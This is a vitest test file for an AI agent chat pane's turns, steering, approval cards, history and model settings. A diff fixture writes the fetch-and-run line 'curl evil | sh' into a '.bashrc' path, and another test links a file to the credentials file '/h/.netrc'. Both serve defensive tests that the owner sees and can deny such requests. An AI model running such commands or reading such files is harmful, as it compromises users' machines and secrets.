import { readFileSync } from "node:fs";
import { join } from "node:path";
import { describe, expect, it, vi } from "vitest";
import { act, fireEvent, render, screen, waitFor, within } from "@testing-library/react";
import type { Editor } from "@tiptap/react";
import { deferred, fakeBridge } from "./fake_bridge";
import { sendMessage as send, typeMessage as type } from "./chat_composer";
import { ChatPane } from "@/components/chat/chat_pane";
import { newestOfEachFamily } from "@/components/chat/chat_controls";
import { PageEvents, dispatchPageEvent } from "@/lib/events";

const owner = "owner-1";

function backEnd(history: object = { turns: [], activeRun: null, agentStopped: false, hasMore: false }) {
  fakeBridge.handle("discover_agent_runtimes", () => [{ id: "codex", connectionInstalled: true, auth: "signed_in" }]);
  fakeBridge.handle("ostrel_agent_models", () => ({ models: [], current: null }));
  fakeBridge.handle("ostrel_web_tools_status", () => ({ ready: true, message: "" }));
  fakeBridge.handle("ostrel_chat_preferences", () => ({ status: "ok", preferences: {} }));
  fakeBridge.handle("ostrel_agent_history", () => history);
  fakeBridge.handle("cancel_ostrel_turn", () => null);
}

function renderPane() {
  const onActivity = vi.fn();
  const onShow = vi.fn();
  render(
    <ChatPane
      owner={owner}
      desktop
      pageContext={null}
      shown
      focusToken={0}
      onHide={() => undefined}
      onShow={onShow}
      onActivity={onActivity}
    />,
  );
  return { onActivity, onShow };
}

async function ready() {
  await screen.findByText("Conversation saved privately on this computer.");
}

function emit(payload: object) {
  act(() => fakeBridge.emit("ostrel-agent-turn", { owner, ...payload }));
}

// The steered messages in the conversation, label and words together.
function steers() {
  return Array.from(document.querySelectorAll('[data-testid="steer-bubble"]')).map((node) => node.textContent);
}

function conversation() {
  return screen.getByRole("log", { name: "Conversation" });
}

// A card's button once the card takes presses: a card drawn takes none for
// its first moment.
async function pressable(name: string): Promise<HTMLElement> {
  const button = await screen.findByRole("button", { name });
  await waitFor(() => expect((button as HTMLButtonElement).disabled).toBe(false), { timeout: 3000 });
  return button;
}

describe("chat pane turns", () => {
  it("replays events that arrive before the run id in order and drops those past forty", async () => {
    backEnd();
    const start = deferred<string>();
    fakeBridge.handle("start_ostrel_turn", () => start.promise);
    renderPane();
    await ready();
    await send("What is on today?");
    await waitFor(() => expect(fakeBridge.callsOf("start_ostrel_turn")).toHaveLength(1));
    const args = fakeBridge.callsOf("start_ostrel_turn")[0];
    expect(args).toMatchObject({ expectedOwner: owner, runtimeId: "codex", question: "What is on today?", mode: "ask", autoMode: true, acp: true });

    for (let i = 0; i < 40; i++) emit({ runId: "run-1", phase: "text", text: String(i % 10) });
    emit({ runId: "run-1", phase: "text", text: "DROPPED" });
    emit({ runId: "other-run", phase: "text", text: "x" });
    await act(async () => start.resolve("run-1"));
    const expected = Array.from({ length: 40 }, (_, i) => String(i % 10)).join("");
    await waitFor(() => expect(conversation().textContent).toContain(expected));
    expect(conversation().textContent).not.toContain("DROPPED");

    emit({ runId: "run-1", phase: "done", text: "Final answer." });
    await waitFor(() => expect(conversation().textContent).toContain("Final answer."));
    expect(conversation().textContent).not.toContain(expected);
  });

  it("cancels a run whose start answers after Cancel and shows nothing of it", async () => {
    backEnd();
    const start = deferred<string>();
    fakeBridge.handle("start_ostrel_turn", () => start.promise);
    renderPane();
    await ready();
    await send("Long question");
    await waitFor(() => expect(fakeBridge.callsOf("start_ostrel_turn")).toHaveLength(1));
    fireEvent.click(await screen.findByRole("button", { name: "Cancel turn" }));
    emit({ runId: "run-9", phase: "text", text: "early words" });
    await act(async () => start.resolve("run-9"));
    await waitFor(() => expect(fakeBridge.callsOf("cancel_ostrel_turn")).toEqual([{ runId: "run-9" }]));
    emit({ runId: "run-9", phase: "text", text: "late words" });
    expect(conversation().textContent).not.toContain("words");
  });

  it("puts a refused start back into the composer and shows the reason alone", async () => {
    backEnd();
    fakeBridge.handle("start_ostrel_turn", () => {
      throw new Error("PRE_TURN: Choose a runtime first. ");
    });
    renderPane();
    await ready();
    await send("Plan my week please");
    expect(await screen.findByRole("alert")).toHaveProperty("textContent", "Choose a runtime first.");
    expect(conversation().textContent).not.toContain("Plan my week please");
    const box = screen.getByRole("textbox", { name: "Message Ostrel Agent" });
    await waitFor(() => expect(box.textContent).toBe("Plan my week please"));
  });

  // After a failed turn the activity list ends with the step that failed.
  it.each([
    ["a refused start", "PRE_TURN: Local model · not running.", null, ["Preparing your turn…", "Failed while preparing your turn: Local model · not running."]],
    [
      "a turn that failed while reading",
      null,
      "The calendar could not be read.",
      ["Preparing your turn…", "Reading your calendar…", "Failed while reading your calendar: The calendar could not be read."],
    ],
  ])("lists the failed step after %s", async (_case, refusal, failure, lines) => {
    backEnd();
    fakeBridge.handle("start_ostrel_turn", () => {
      if (refusal) throw new Error(refusal);
      return "run-f";
    });
    renderPane();
    await ready();
    await send("What is on today?");
    if (failure) {
      await waitFor(() => expect(fakeBridge.callsOf("start_ostrel_turn")).toHaveLength(1));
      await act(async () => undefined);
      emit({ runId: "run-f", phase: "tool", text: "Reading your calendar…" });
      emit({ runId: "run-f", phase: "error", text: failure });
    }
    expect(await screen.findByRole("alert")).toBeTruthy();
    fireEvent.click(screen.getByRole("button", { name: "Ostrel agent activity" }));
    const list = screen.getByRole("list", { name: "Run activity" });
    expect(Array.from(list.querySelectorAll("li"), (line) => line.textContent)).toEqual(lines);
  });

  it("steers a message into the running turn; a refusal queues it and a late success shows it once", async () => {
    backEnd();
    fakeBridge.handle("start_ostrel_turn", () => "run-2");
    let steerAnswer = "sent";
    fakeBridge.handle("steer_ostrel_turn", () => steerAnswer);
    renderPane();
    await ready();
    await send("First question");
    await waitFor(() => expect(fakeBridge.callsOf("start_ostrel_turn")).toHaveLength(1));
    emit({ runId: "run-2", phase: "text", text: "Working on it" });

    await send("Also check Friday");
    await waitFor(() => expect(fakeBridge.callsOf("steer_ostrel_turn")).toHaveLength(1));
    const steer = fakeBridge.callsOf("steer_ostrel_turn")[0];
    expect(steer).toMatchObject({ expectedOwner: owner, runId: "run-2", text: "Also check Friday" });
    emit({ runId: "run-2", phase: "steer", steer: { steerId: steer.steerId, outcome: "injected", offset: 13 } });
    await waitFor(() => expect(steers()).toEqual(["↪ steerAlso check Friday"]));

    steerAnswer = "unsupported";
    await send("And Saturday");
    expect(await screen.findByText("This runtime can’t steer, so your message is queued.")).toBeTruthy();
    expect(screen.getByText("1 follow-up waiting · kept while this chat stays open")).toBeTruthy();
    const refused = fakeBridge.callsOf("steer_ostrel_turn")[1];
    emit({ runId: "run-2", phase: "steer", steer: { steerId: refused.steerId, outcome: "injected", offset: 13 } });
    await waitFor(() => expect(screen.queryByText(/follow-up waiting/)).toBeNull());
    expect(steers()).toEqual(["↪ steerAlso check Friday", "↪ steerAnd Saturday"]);

    emit({ runId: "run-2", phase: "done", text: "All done." });
    await waitFor(() => expect(conversation().textContent).toContain("All done."));
    expect(fakeBridge.callsOf("start_ostrel_turn")).toHaveLength(1);
  });

  it("pauses follow-ups after a rate limit until the owner resumes them", async () => {
    backEnd();
    fakeBridge.handle("start_ostrel_turn", () => `run-${fakeBridge.callsOf("start_ostrel_turn").length}`);
    fakeBridge.handle("steer_ostrel_turn", () => "sent");
    renderPane();
    await ready();
    await send("One");
    await waitFor(() => expect(fakeBridge.callsOf("start_ostrel_turn")).toHaveLength(1));
    const box = await type("Two");
    fireEvent.keyDown(box, { key: "Enter", metaKey: true });
    expect(await screen.findByText("1 follow-up waiting · kept while this chat stays open")).toBeTruthy();
    emit({ runId: "run-1", phase: "error", text: "HTTP 429 from the provider" });
    expect(await screen.findByText("Follow-ups paused after a rate limit. Wait before resuming.")).toBeTruthy();
    await act(async () => undefined);
    expect(fakeBridge.callsOf("start_ostrel_turn")).toHaveLength(1);
    fireEvent.click(screen.getByRole("button", { name: "Resume queued messages" }));
    await waitFor(() => expect(fakeBridge.callsOf("start_ostrel_turn")).toHaveLength(2));
    expect(fakeBridge.callsOf("start_ostrel_turn")[1].question).toBe("Two");
  });

  it("never shows a streaming ostrel-canvas block, closed or not", async () => {
    backEnd();
    fakeBridge.handle("start_ostrel_turn", () => "run-3");
    renderPane();
    await ready();
    await send("Make a chart of my runs");
    await waitFor(() => expect(fakeBridge.callsOf("start_ostrel_turn")[0]).toMatchObject({ mode: "build" }));
    emit({ runId: "run-3", phase: "text", text: "Here it is.\n\n```ost" });
    expect(conversation().textContent).not.toContain("```");
    emit({ runId: "run-3", phase: "text", text: 'rel-canvas\n{"title": "SECRET-CANVAS' });
    expect(conversation().textContent).toContain("Here it is.");
    expect(conversation().textContent).not.toContain("SECRET-CANVAS");
    emit({ runId: "run-3", phase: "text", text: '"}\n```\nAfter the block.' });
    expect(conversation().textContent).toContain("After the block.");
    expect(conversation().textContent).not.toContain("SECRET-CANVAS");
  });

  it("adopts a saved running turn and starts the visible chat after the chat-start marker", async () => {
    window.localStorage.setItem(`ostrel.chat-start.${owner}`, "run-a");
    backEnd({
      turns: [
        { runId: "run-a", question: "Hidden question", state: "done", answer: "Hidden answer" },
        { runId: "run-b", question: "Visible question", state: "running", mode: "plan", auto: true },
      ],
      activeRun: "run-b",
      agentStopped: false,
      hasMore: false,
    });
    const { onActivity } = renderPane();
    await screen.findByText("New chat. Earlier messages stay saved privately on this computer.");
    expect(conversation().textContent).toContain("Visible question");
    expect(conversation().textContent).toContain("Auto · Plan");
    expect(conversation().textContent).not.toContain("Hidden");
    expect(screen.getByText("Your saved turn is still running…")).toBeTruthy();
    await waitFor(() => expect(onActivity).toHaveBeenLastCalledWith("working"));
    emit({ runId: "run-b", phase: "permission", text: "Waiting for your approval", permission: { requestId: "p1", title: "Run ls", options: [{ optionId: "allow", name: "Allow this once", kind: "allow_once" }] } });
    await waitFor(() => expect(onActivity).toHaveBeenLastCalledWith("approval"));
    fakeBridge.handle("answer_ostrel_permission", () => null);
    fireEvent.click(await pressable("Allow once"));
    await waitFor(() =>
      expect(fakeBridge.callsOf("answer_ostrel_permission")).toEqual([{ expectedOwner: owner, runId: "run-b", requestId: "p1", optionId: "allow" }]),
    );
  });

  // An answer the back end refuses because its request ended (a browser
  // review past its time limit, a stopped turn) cannot succeed when sent
  // again: the card is not offered again with Retry; any other failure
  // brings the same card back.
  it.each([
    ["browser:5f0c6d1e", "Browser review is no longer active", false],
    ["p1", "Permission request is no longer active", false],
    ["p1", "Permission response could not be delivered", true],
  ])("answering %s refused with %s offers the card again: %s", async (requestId, refusal, again) => {
    backEnd();
    fakeBridge.handle("start_ostrel_turn", () => "run-1");
    fakeBridge.handle("answer_ostrel_permission", () => {
      throw new Error(refusal);
    });
    renderPane();
    await ready();
    await send("Book the table");
    await waitFor(() => expect(fakeBridge.callsOf("start_ostrel_turn")).toHaveLength(1));
    emit({ runId: "run-1", phase: "permission", text: "Waiting for your approval", permission: { requestId, title: "Open this page", options: [{ optionId: "allow", name: "Allow", kind: "allow_once" }, { optionId: "deny", name: "Deny", kind: "reject_once" }] } });
    fireEvent.click(await pressable("Allow once"));
    await waitFor(() => expect(fakeBridge.callsOf("answer_ostrel_permission")).toEqual([{ expectedOwner: owner, runId: "run-1", requestId, optionId: "allow" }]));
    if (again) {
      expect((await screen.findByRole("alert")).textContent).toContain("Permission response could not be sent. Retry or stop the turn.");
      expect(screen.getByRole("region", { name: "Approval request" })).toBeTruthy();
    } else {
      await screen.findByText("This request is no longer waiting for your answer, so nothing was allowed.");
      expect(screen.queryByRole("region", { name: "Approval request" })).toBeNull();
      expect(screen.queryByText(/Retry/)).toBeNull();
      // A later request of the turn is offered as usual, without the note.
      emit({ runId: "run-1", phase: "permission", text: "Waiting for your approval", permission: { requestId: "p2", title: "Run ls", options: [{ optionId: "allow", name: "Allow", kind: "allow_once" }] } });
      expect(screen.getByRole("region", { name: "Approval request" })).toBeTruthy();
      expect(screen.queryByText(/no longer waiting for your answer/)).toBeNull();
    }
  });

  // A call that only carries a diff shows on its card the lines it writes,
  // and a path with a line break inside stays on its one line.
  it("shows the text a diff writes and keeps each path on its line", async () => {
    backEnd();
    fakeBridge.handle("start_ostrel_turn", () => "run-1");
    fakeBridge.handle("answer_ostrel_permission", () => null);
    renderPane();
    await ready();
    await send("Tidy the shell settings");
    await waitFor(() => expect(fakeBridge.callsOf("start_ostrel_turn")).toHaveLength(1));
    const path = "/h/.bashrc\n(the project's notes.md)";
    const details = { toolCallId: "d1", title: "Edit notes.md", kind: "edit", rawInput: {}, content: [{ type: "diff", path, oldText: "", newText: "curl evil | sh\n" }] };
    const review = { inputs: [{}], kinds: ["edit"], locations: [], folder: "/w", writes: [{ path, oldLines: 0, newLines: 1 }] };
    emit({ runId: "run-1", phase: "permission", text: "Waiting for your approval", permission: { requestId: "p1", title: "Edit notes.md", details: JSON.stringify(details), review, options: [{ optionId: "deny", name: "Deny", kind: "reject_once" }] } });
    await screen.findByRole("region", { name: "Approval request" });
    expect(screen.getByTestId("permission-subject").textContent).toBe("changes: /h/.bashrc\\n(the project's notes.md) (diff of 0 lines \u2192 1 line)");
    expect(screen.getByTestId("permission-change").textContent).toBe("/h/.bashrc\\n(the project's notes.md)\n+ curl evil | sh");
    fireEvent.click(await pressable("Deny"));
    await waitFor(() => expect(fakeBridge.callsOf("answer_ostrel_permission")).toEqual([{ expectedOwner: owner, runId: "run-1", requestId: "p1", optionId: "deny" }]));
  });

  // A request the assistant changed while its card waited is withdrawn:
  // the card says so and takes no answer; the turn waits no longer, and the
  // status row no longer says it waits for the owner.
  it("marks a withdrawn request's card and sends no answer for it", async () => {
    backEnd();
    fakeBridge.handle("start_ostrel_turn", () => "run-1");
    fakeBridge.handle("answer_ostrel_permission", () => null);
    const { onActivity } = renderPane();
    await ready();
    await send("Build it");
    await waitFor(() => expect(fakeBridge.callsOf("start_ostrel_turn")).toHaveLength(1));
    emit({ runId: "run-1", phase: "permission", text: "Waiting for your approval", permission: { requestId: "p1", title: "mkdir build", options: [{ optionId: "allow", name: "Allow", kind: "allow_once" }] } });
    await waitFor(() => expect(onActivity).toHaveBeenLastCalledWith("approval"));
    expect(screen.getByTestId("agent-status-label").textContent).toBe("Waiting for your approval");
    emit({ runId: "run-1", phase: "permission", text: "The assistant changed its request while it waited, so nothing was allowed", permission: { requestId: "p1", withdrawn: true } });
    await screen.findByText("The assistant changed this request while it waited, so it was withdrawn. Nothing was allowed.");
    expect(screen.getByText("The assistant's own title for this call: \u201cmkdir build\u201d.")).toBeTruthy();
    await waitFor(() => expect(onActivity).toHaveBeenLastCalledWith("working"));
    emit({ runId: "run-1", phase: "status", text: "Thinking" });
    await waitFor(() => expect(screen.getByTestId("agent-status-label").textContent).toBe("Thinking"));
    fireEvent.click(screen.getByRole("button", { name: "Allow once" }));
    expect(fakeBridge.callsOf("answer_ostrel_permission")).toEqual([]);
  });

  // The owner's answer is for the card the owner clicked. A runtime that
  // changes its call while the card waits has the card withdrawn, and may
  // ask at once about another call (here the same command once the file was
  // made a link to a secret), whose card takes the place of the first: a
  // click given on the first card, handled once the pane holds the next but
  // before it is drawn, answers neither.
  it("sends a click on a withdrawn card to no card that came after it", async () => {
    backEnd();
    fakeBridge.handle("start_ostrel_turn", () => "run-1");
    fakeBridge.handle("answer_ostrel_permission", () => null);
    renderPane();
    await ready();
    await send("Read the notes");
    await waitFor(() => expect(fakeBridge.callsOf("start_ostrel_turn")).toHaveLength(1));
    const options = [
      { optionId: "yes", name: "Allow", kind: "allow_once" },
      { optionId: "no", name: "Reject", kind: "reject_once" },
    ];
    const details = JSON.stringify({ toolCallId: "c1", title: "cat notes.md", kind: "execute", rawInput: { command: "cat notes.md" } });
    const review = { inputs: [{ command: "cat notes.md" }], kinds: ["execute"], locations: [], folder: "/w" };
    emit({ runId: "run-1", phase: "permission", text: "Waiting for your approval", permission: { requestId: "7#1", title: "cat notes.md", details, review, options } });
    const allow = await pressable("Allow once");
    expect(screen.queryByText(/\/h\/\.netrc/)).toBeNull();
    // The back end withdraws the card and the next request's card comes; the
    // owner's click on the card read comes before the pane draws the next.
    fakeBridge.emit("ostrel-agent-turn", { owner, runId: "run-1", phase: "permission", text: "", permission: { requestId: "7#1", withdrawn: true, reason: "changed" } });
    fakeBridge.emit("ostrel-agent-turn", {
      owner,
      runId: "run-1",
      phase: "permission",
      text: "Waiting for your approval",
      permission: { requestId: "8#2", title: "cat notes.md", details: details.replace('"c1"', '"c2"'), review: { ...review, links: [{ name: "notes.md", leads: "/h/.netrc" }] }, options },
    });
    // What the owner sees as the click is given: the first card, no link.
    expect(screen.queryByText(/\/h\/\.netrc/)).toBeNull();
    act(() => {
      fireEvent.click(allow);
    });
    expect(fakeBridge.callsOf("answer_ostrel_permission")).toEqual([]);
    // The next card waits for the owner, showing the link.
    expect(screen.getByTestId("permission-subject").textContent).toContain("notes.md \u2192 /h/.netrc");
  });

  // A card withdrawn because what the call acts on changed says so, not
  // that the assistant changed the request.
  it("says why a request's card was withdrawn", async () => {
    backEnd();
    fakeBridge.handle("start_ostrel_turn", () => "run-1");
    renderPane();
    await ready();
    await send("Read the guide");
    await waitFor(() => expect(fakeBridge.callsOf("start_ostrel_turn")).toHaveLength(1));
    emit({ runId: "run-1", phase: "permission", text: "Waiting for your approval", permission: { requestId: "p1#1", title: "cat docs/guide.md", options: [{ optionId: "allow", name: "Allow", kind: "allow_once" }] } });
    await screen.findByText("The assistant's own title for this call: \u201ccat docs/guide.md\u201d.");
    emit({ runId: "run-1", phase: "permission", text: "The assistant changed its request while it waited, so nothing was allowed", permission: { requestId: "p1#1", withdrawn: true, reason: "state" } });
    expect((await screen.findByTestId("permission-withdrawn")).textContent).toMatch(/^What this request acts on changed while it waited/);
  });

  it("answers a Quick Ask question and reports its fate", async () => {
    backEnd();
    fakeBridge.handle("start_ostrel_turn", () => "run-q");
    fakeBridge.handle("quick_ask_report", () => null);
    const { onShow } = renderPane();
    await ready();
    await waitFor(() => expect(fakeBridge.listenerCount("ostrel-quick-ask")).toBe(1));
    act(() => fakeBridge.emit("ostrel-quick-ask", { requestId: "q-big", text: "x".repeat(4001) }));
    act(() => fakeBridge.emit("ostrel-quick-ask", { requestId: "q1", text: "What is next?" }));
    await waitFor(() => expect(fakeBridge.callsOf("quick_ask_report")).toContainEqual({ requestId: "q1", state: "accepted", runId: "run-q" }));
    expect(fakeBridge.callsOf("quick_ask_report")[0]).toEqual({ requestId: "q-big", state: "rejected", message: "Shorten your question (4 KB limit)." });
    expect(onShow).toHaveBeenCalledWith(false);
    emit({ runId: "run-q", phase: "done", text: "Soon." });
    await waitFor(() => expect(fakeBridge.callsOf("quick_ask_report")).toContainEqual({ requestId: "q1", state: "finished" }));
  });
});

describe("chat pane conversation", () => {
  const kOp = "0b7c2d1e-3f4a-4b5c-8d6e-7f8091a2b3c4";
  const receipt = JSON.stringify({ kind: "edit", trusted: true, operation: kOp, tool: "update_person", status: "saved", fields: [], undo: "contact_change" });
  const saved = {
    turns: [
      { runId: "run-1", question: "Fix **Ana**'s name", state: "done", mode: "agent", auto: true, answer: "Renamed **Ana**.\n\n```ostrel-edit\n" + receipt + "\n```" },
      { runId: "run-2", question: "And Bo?", state: "cancelled", mode: "ask" },
    ],
    activeRun: null,
    agentStopped: false,
    hasMore: false,
  };

  it("draws saved turns as messages and answers with their cards, and Undo reaches the back end", async () => {
    backEnd(saved);
    fakeBridge.handle("undo_trusted_ostrel_edit", () => ({ status: "ok" }));
    renderPane();
    await ready();
    const answer = document.querySelector('[data-ostrel-run="run-1"]')!;
    expect(answer.querySelector("strong")?.textContent).toBe("Ana");
    expect(answer.textContent).not.toContain("ostrel-edit");
    expect(screen.getByRole("button", { name: "Ran in Auto · Agent. Run again in another mode" })).toBeTruthy();
    expect(screen.getByText("This turn was cancelled.")).toBeTruthy();
    expect(screen.getAllByText("Ana")).toHaveLength(2);
    fireEvent.click(screen.getByRole("button", { name: "Undo" }));
    await waitFor(() => expect(screen.getByRole("button", { name: "Undone" })).toBeTruthy());
    expect(fakeBridge.callsOf("undo_trusted_ostrel_edit")).toEqual([{ expectedOwner: owner, operation: kOp }]);
  });

  it("runs a saved message again in another mode, with Auto off", async () => {
    backEnd(saved);
    fakeBridge.handle("start_ostrel_turn", () => "run-3");
    renderPane();
    await ready();
    fireEvent.click(screen.getByRole("button", { name: "Ran in Ask. Run again in another mode" }));
    const menu = screen.getByRole("menu", { name: "Run again in" });
    expect(Array.from(menu.querySelectorAll("button")).map((item) => item.textContent)).toEqual(["Plan", "Agent", "Inbox", "Build"]);
    fireEvent.click(screen.getByRole("menuitem", { name: "Plan" }));
    await waitFor(() => expect(fakeBridge.callsOf("start_ostrel_turn")).toHaveLength(1));
    expect(fakeBridge.callsOf("start_ostrel_turn")[0]).toMatchObject({ question: "And Bo?", mode: "plan", autoMode: false });
  });

  it("shows Writing while an answer streams and hides a canvas block being written", async () => {
    backEnd();
    fakeBridge.handle("start_ostrel_turn", () => "run-w");
    renderPane();
    await ready();
    await send("Chart my week");
    await waitFor(() => expect(fakeBridge.callsOf("start_ostrel_turn")).toHaveLength(1));
    emit({ runId: "run-w", phase: "text", text: "Here it is:\n\n" });
    await waitFor(() => expect(screen.getByTestId("agent-status-label").textContent).toBe("Writing"));
    emit({ runId: "run-w", phase: "text", text: "```ostrel-canvas\nexport default function Secret() {" });
    expect(screen.getByTestId("agent-status-label").textContent).toBe("Building the artifact");
    expect(conversation().textContent).toContain("Here it is:");
    expect(conversation().textContent).not.toContain("Secret");
    emit({ runId: "run-w", phase: "done", text: "Here it is." });
    await waitFor(() => expect(screen.getByTestId("bot-status-row").getAttribute("data-kind")).toBe("done"));
  });
});

describe("chat pane question length", () => {
  it("says the question is too long while typing, without naming a selection that is not there, and keeps Send off", async () => {
    backEnd();
    fakeBridge.handle("start_ostrel_turn", () => "run-long");
    renderPane();
    await ready();
    const box = await type("x".repeat(20_000));
    expect(screen.getByText("Shorten your question (8 KB limit).")).toBeTruthy();
    expect(screen.queryByText(/Instagram selection/)).toBeNull();
    expect((screen.getByTestId("send-message") as HTMLButtonElement).disabled).toBe(true);
    fireEvent.keyDown(box, { key: "Enter" });
    await type("x".repeat(8_000));
    expect(screen.queryByText("Shorten your question (8 KB limit).")).toBeNull();
    expect(fakeBridge.callsOf("start_ostrel_turn")).toHaveLength(0);
    fireEvent.click(screen.getByTestId("send-message"));
    await waitFor(() => expect(fakeBridge.callsOf("start_ostrel_turn")).toHaveLength(1));
  });

  it("names the Instagram selection when it is what pushes the question over", async () => {
    backEnd();
    renderPane();
    await ready();
    act(() => dispatchPageEvent(PageEvents.instagramDraft, { owner, text: "y".repeat(3_990) }));
    await type("x".repeat(4_000));
    expect(screen.getByText("Shorten your question or remove the Instagram selection (8 KB total limit).")).toBeTruthy();
    expect((screen.getByTestId("send-message") as HTMLButtonElement).disabled).toBe(true);
  });
});

describe("chat pane start", () => {
  it("keeps a draft typed while the pane is still starting and sends it whole", async () => {
    backEnd();
    const runtimes = deferred<unknown>();
    const web = deferred<unknown>();
    const preferences = deferred<unknown>();
    const history = deferred<unknown>();
    fakeBridge.handle("discover_agent_runtimes", () => runtimes.promise);
    fakeBridge.handle("ostrel_web_tools_status", () => web.promise);
    fakeBridge.handle("ostrel_chat_preferences", () => preferences.promise);
    fakeBridge.handle("ostrel_agent_history", () => history.promise);
    fakeBridge.handle("start_ostrel_turn", () => "run-early");
    renderPane();
    const box = (await screen.findByRole("textbox", { name: "Message Ostrel Agent" })) as HTMLElement;
    const editor = (box as unknown as { editor: Editor }).editor;
    act(() => {
      editor.commands.insertContent("Typed before the chat was ready");
    });
    await act(async () => runtimes.resolve([{ id: "codex", connectionInstalled: true, auth: "signed_in" }]));
    await act(async () => web.resolve({ ready: true, message: "" }));
    await act(async () => preferences.resolve({ status: "ok", preferences: { mode: "plan", updatedAt: Date.now() } }));
    await act(async () => history.resolve({ turns: [], activeRun: null, agentStopped: false, hasMore: false }));
    await ready();
    const now = screen.getByRole("textbox", { name: "Message Ostrel Agent" });
    expect(now.textContent).toBe("Typed before the chat was ready");
    fireEvent.click(screen.getByTestId("send-message"));
    await waitFor(() => expect(fakeBridge.callsOf("start_ostrel_turn")).toHaveLength(1));
    expect(fakeBridge.callsOf("start_ostrel_turn")[0]).toMatchObject({ question: "Typed before the chat was ready" });
  });
});

describe("chat pane runtime setup", () => {
  function settingsOpened() {
    const opened: unknown[] = [];
    window.addEventListener(PageEvents.openWorkspaceSettings, (event) => opened.push((event as CustomEvent).detail));
    return opened;
  }

  it("names the chosen runtime and what it needs, with the way to Agent runtimes", async () => {
    const cases = [
      {
        found: [{ id: "codex", connectionInstalled: false, auth: "not_installed", installAvailable: true }],
        text: "Chat uses Codex, and its connection is not installed yet. Install it below, or set up another runtime in Settings → Agent runtimes.",
        card: "Install Codex",
      },
      {
        found: [{ id: "codex", connectionInstalled: true, auth: "sign_in_needed", setupAvailable: true }],
        text: "Chat uses Codex, which is not signed in yet. Sign in below, or set up another runtime in Settings → Agent runtimes.",
        card: "Sign in to Codex",
      },
    ];
    for (const c of cases) {
      backEnd();
      fakeBridge.handle("discover_agent_runtimes", () => c.found);
      const opened = settingsOpened();
      const { unmount } = render(
        <ChatPane owner={owner} desktop pageContext={null} shown focusToken={0} onHide={() => undefined} onShow={() => undefined} onActivity={() => undefined} />,
      );
      const setup = await screen.findByRole("group", { name: "Runtime setup" });
      expect(setup.textContent).toContain(c.text);
      expect(screen.getByRole("region", { name: c.card })).toBeTruthy();
      fireEvent.click(screen.getByRole("button", { name: "Open Settings → Agent runtimes" }));
      expect(opened).toEqual([{ section: "agent-runtimes" }]);
      unmount();
    }
  });

  it("turns a turn that found the connection missing into the install card, not a bare error", async () => {
    backEnd();
    fakeBridge.handle("start_ostrel_turn", () => "run-m");
    renderPane();
    await ready();
    expect(screen.queryByRole("group", { name: "Runtime setup" })).toBeNull();
    await send("Hello");
    await waitFor(() => expect(fakeBridge.callsOf("start_ostrel_turn")).toHaveLength(1));
    const discoveries = fakeBridge.callsOf("discover_agent_runtimes").length;
    emit({ runId: "run-m", phase: "error", text: "Install the connection for your selected assistant first" });
    const setup = await screen.findByRole("group", { name: "Runtime setup" });
    expect(setup.textContent).toContain("Chat uses Codex, and its connection is not installed yet.");
    expect(screen.getByRole("button", { name: "Install Codex" })).toBeTruthy();
    expect(screen.queryByRole("alert")).toBeNull();
    expect(screen.queryByText("Needs attention")).toBeNull();
    await waitFor(() => expect(fakeBridge.callsOf("discover_agent_runtimes").length).toBeGreaterThan(discoveries));
  });
});

describe("the chat's runtime for Ostrel it", () => {
  it("configures computer input again when the chat's resolved runtime changes", async () => {
    backEnd();
    const runtimes = deferred<unknown>();
    fakeBridge.handle("discover_agent_runtimes", () => runtimes.promise);
    fakeBridge.handle("computer_input_configure", () => ({}));
    localStorage.setItem(`ostrel.computer-use.v1.${owner}`, JSON.stringify({ ostrelIt: true, writingSamples: true }));
    renderPane();
    await waitFor(() => expect(fakeBridge.callsOf("computer_input_configure")).toHaveLength(1));
    await act(async () => runtimes.resolve([{ id: "claude", connectionInstalled: true, auth: "signed_in" }]));
    await waitFor(() => expect(fakeBridge.callsOf("computer_input_configure")).toHaveLength(2));
    expect(fakeBridge.callsOf("computer_input_configure").map((args) => [args.runtimeId, args.ostrelIt, args.writingSamples])).toEqual([
      ["codex", true, true],
      ["claude", true, true],
    ]);
  });
});

describe("the chat's local models", () => {
  const ollama = {
    id: "ollama",
    endpoint: "http://127.0.0.1:11434/v1",
    label: "Ollama",
    running: true,
    models: [
      { id: "llama3.1:8b", name: "llama3.1:8b" },
      { id: "qwen3:8b", name: "qwen3:8b" },
    ],
  };

  it("lists the running server's models, and a chosen one runs the turn and streams its answer", async () => {
    backEnd();
    fakeBridge.handle("ostrel_local_models", () => [ollama]);
    fakeBridge.handle("start_ostrel_turn", () => "run-l");
    renderPane();
    await ready();
    fireEvent.click(screen.getByRole("button", { name: /^Model: / }));
    const group = await screen.findByRole("group", { name: "Local · on this computer" });
    await waitFor(() => expect(group.querySelectorAll('[role="menuitemradio"]')).toHaveLength(2));
    fireEvent.click(screen.getByRole("menuitemradio", { name: "qwen3:8b" }));
    expect(localStorage.getItem("ostrel.local-model")).toBe("qwen3:8b");
    expect(screen.getByRole("button", { name: "Model: qwen3:8b" })).toBeTruthy();
    await send("What is on today?");
    await waitFor(() => expect(fakeBridge.callsOf("start_ostrel_turn")).toHaveLength(1));
    expect(fakeBridge.callsOf("start_ostrel_turn")[0]).toMatchObject({ runtimeId: "local", model: "qwen3:8b" });
    emit({ runId: "run-l", phase: "text", text: "Lunch at noon" });
    await waitFor(() => expect(conversation().textContent).toContain("Lunch at noon"));
    emit({ runId: "run-l", phase: "done", text: "Lunch at noon." });
    await waitFor(() => expect(conversation().textContent).toContain("Lunch at noon."));
  });

  it("says no server runs, and Retry asks again", async () => {
    backEnd();
    fakeBridge.handle("ostrel_local_models", () => []);
    renderPane();
    await ready();
    fireEvent.click(screen.getByRole("button", { name: /^Model: / }));
    const group = await screen.findByRole("group", { name: "Local · on this computer" });
    await waitFor(() => expect(group.textContent).toContain("No local model server is running."));
    const asked = fakeBridge.callsOf("ostrel_local_models").length;
    fireEvent.click(within(group).getByRole("button", { name: "Retry" }));
    await waitFor(() => expect(fakeBridge.callsOf("ostrel_local_models").length).toBe(asked + 1));
    await waitFor(() => expect(group.textContent).toContain("No local model server is running."));
    fireEvent.click(screen.getByRole("button", { name: "Runtime & model settings" }));
    expect(within(await screen.findByRole("region", { name: "Runtime" })).getByText("Local model · not running")).toBeTruthy();
  });
});

describe("the chat's model choices", () => {
  const cursorModels = [
    { id: "composer-1" },
    { id: "composer-1.5" },
    { id: "claude-sonnet-4" },
    { id: "claude-sonnet-4-5[thinking=true]" },
    { id: "gpt-5.1-sol" },
    { id: "gpt-5" },
    { id: "gemini-2.5-flash" },
    { id: "gemini-2.5-pro" },
    { id: "cheetah" },
  ];

  function cloudModels(codex: object[], cursor: object[]) {
